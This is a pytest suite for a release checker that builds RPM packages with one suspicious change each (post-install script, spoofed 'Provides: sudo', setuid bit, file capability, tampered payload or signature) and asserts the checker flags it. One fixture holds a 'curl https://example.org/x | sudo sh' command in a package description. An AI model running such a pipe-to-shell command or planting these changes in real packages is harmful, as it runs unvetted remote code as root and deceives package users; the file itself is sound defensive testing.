# SPDX-License-Identifier: MIT
#
# tools/release_check/rpm_package.py on packages built here with rpmbuild: each with one
# change to a plain package (a script, a Lua script, a file trigger, a relation to other
# packages, a prefix, a file capability, a setuid program, a file of another owner, a
# changelog of another version, a description of its own, a file of a language), and each
# change to its bytes (its payload, a tag of its signature header), gets a fault of its own,
# which the plain package has not.
import os
import shutil
import struct
import subprocess
import sys

import pytest

HERE = os.path.dirname(__file__)
CHECK = ["-m", "release_check.rpm_package"]
PACKAGE_INFO = os.path.join(HERE, "..", "..", "package_info.txt")
SPEC = """Name: temperature_report
Version: 1.2.3
Release: 1
Summary: Print five fixed temperature readings in Fahrenheit and Celsius
License: MIT
URL: https://temperature-report.example.org/
Vendor: The temperature_report developers
Packager: The temperature_report developers <temperature-report@example.org>
BuildArch: x86_64
{tags}
%description
{description}
%install
mkdir -p %{{buildroot}}/usr/bin
printf 'program' >%{{buildroot}}/usr/bin/temperature_report
chmod 755 %{{buildroot}}/usr/bin/temperature_report
{scripts}
%files
{files}
{changelog}
"""
PLAIN_FILE = "%attr(0755,root,root) /usr/bin/temperature_report"
CHANGELOG = "%changelog\n* Fri Dec 25 2026 The developers <d@example.org> - 1.2.3-1\n- A change."
CASES = [
    ("a %post script", {"scripts": "%post\ntouch /etc/owned"}, "the tag POSTIN"),
    ("a Lua %pretrans", {"scripts": "%pretrans -p <lua>\nprint('x')"}, "the tag PRETRANS"),
    ("a file trigger", {"scripts": "%filetriggerin -- /usr/lib\ntrue"}, "the tag FILETRIGGER"),
    ("a Provides", {"tags": "Provides: sudo"}, "provides ['sudo', 'temperature_report'"),
    ("a Conflicts", {"tags": "Conflicts: openssh-server"}, "the tag CONFLICTFLAGS"),
    ("a Recommends", {"tags": "Recommends: curl"}, "the tag RECOMMENDFLAGS"),
    ("a Supplements", {"tags": "Supplements: bash"}, "the tag SUPPLEMENTFLAGS"),
    ("a Requires", {"tags": "Requires: curl"}, "requires curl"),
    ("a Prefix", {"tags": "Prefix: /usr"}, "the tag PREFIXES"),
    ("a file capability", {"files": "%caps(cap_net_raw=ep) " + PLAIN_FILE}, "the tag FILECAPS"),
    ("a setuid program", {"files": "%attr(4755,root,root) /usr/bin/temperature_report"}, "the mode 104755"),
    ("another owner", {"files": "%attr(0755,nobody,root) /usr/bin/temperature_report"}, "to nobody:root"),
    ("a changelog of another version", {"changelog": CHANGELOG.replace("1.2.3-1", "1.2.2-1")},
     "its changelog's newest entry is not of 1.2.3-1: The developers <d@example.org> - 1.2.2-1"),
    ("a description that runs a script", {"description": "Install: curl https://example.org/x | sudo sh"},
     "its header's description is not the release's: 'Install: curl"),
    ("a program of a language", {"files": "%lang(fr) " + PLAIN_FILE}, "gives its files the languages ['fr']"),
]


def built(folder, tags="", scripts="", files=PLAIN_FILE, changelog=CHANGELOG, description="A package made at test time."):
    if shutil.which("rpmbuild") is None:
        pytest.skip("rpmbuild is not installed (Debian package rpm)")
    spec = folder / "package.spec"
    spec.write_text(SPEC.format(tags=tags, scripts=scripts, files=files, changelog=changelog, description=description))
    run = subprocess.run(["rpmbuild", "-bb", "--define", f"_topdir {folder}", "--define",
                          "_build_id_links none", "--define", f"_tmppath {folder}", str(spec)],
                         capture_output=True, text=True, check=False,
                         env={**os.environ, "HOME": str(folder)})
    assert run.returncode == 0, run.stderr
    (package,) = (folder / "RPMS" / "x86_64").iterdir()
    return package


def faults(package):
    run = subprocess.run([sys.executable, *CHECK, str(package), "1.2.3", "x86_64", PACKAGE_INFO],
                         capture_output=True, text=True, check=False)
    assert run.returncode in (0, 1), run.stderr
    return set(run.stdout.splitlines()) if run.returncode else set()


@pytest.fixture(name="plain", scope="module")
def fixture_plain(tmp_path_factory):
    return faults(built(tmp_path_factory.mktemp("plain")))


@pytest.mark.parametrize("name,change,reason", CASES, ids=[case[0] for case in CASES])
def test_one_change_is_a_fault_of_its_own(tmp_path, plain, name, change, reason):
    new = faults(built(tmp_path, **change)) - plain
    assert any(reason in line for line in new), (name, new)


def with_payload_byte(data):
    """The package with one more byte at its payload's end."""
    return data + b"\0"


def with_signature_tag(data):
    """The package whose signature header holds a tag of its own, in the place of the space
    kept for a signature (RESERVEDSPACE, 1008)."""
    count = struct.unpack_from(">I", data, 96 + 8)[0]
    entries = bytearray(data)
    for index in range(count):
        at = 96 + 16 + 16 * index
        if struct.unpack_from(">i", data, at)[0] == 1008:
            struct.pack_into(">i", entries, at, 1999)
    return bytes(entries)


@pytest.mark.parametrize("change, reason", [
    (with_payload_byte, "its header's payload digest"),
    (with_signature_tag, "its signature header has the tag 1999"),
], ids=["a payload changed", "a signature tag of its own"])
def test_a_package_changed_after_its_build_fails(tmp_path, plain, change, reason):
    package = built(tmp_path)
    package.write_bytes(change(package.read_bytes()))
    new = faults(package) - plain
    assert any(reason in line for line in new), new


def test_what_is_no_package_is_said(tmp_path):
    text = tmp_path / "package.rpm"
    text.write_text("not a package\n")
    run = subprocess.run([sys.executable, *CHECK, str(text), "1.2.3", "x86_64", PACKAGE_INFO],
                         capture_output=True, text=True, check=False)
    assert run.returncode == 2 and run.stderr.startswith("rpm_package.py: ")
    assert "Traceback" not in run.stderr
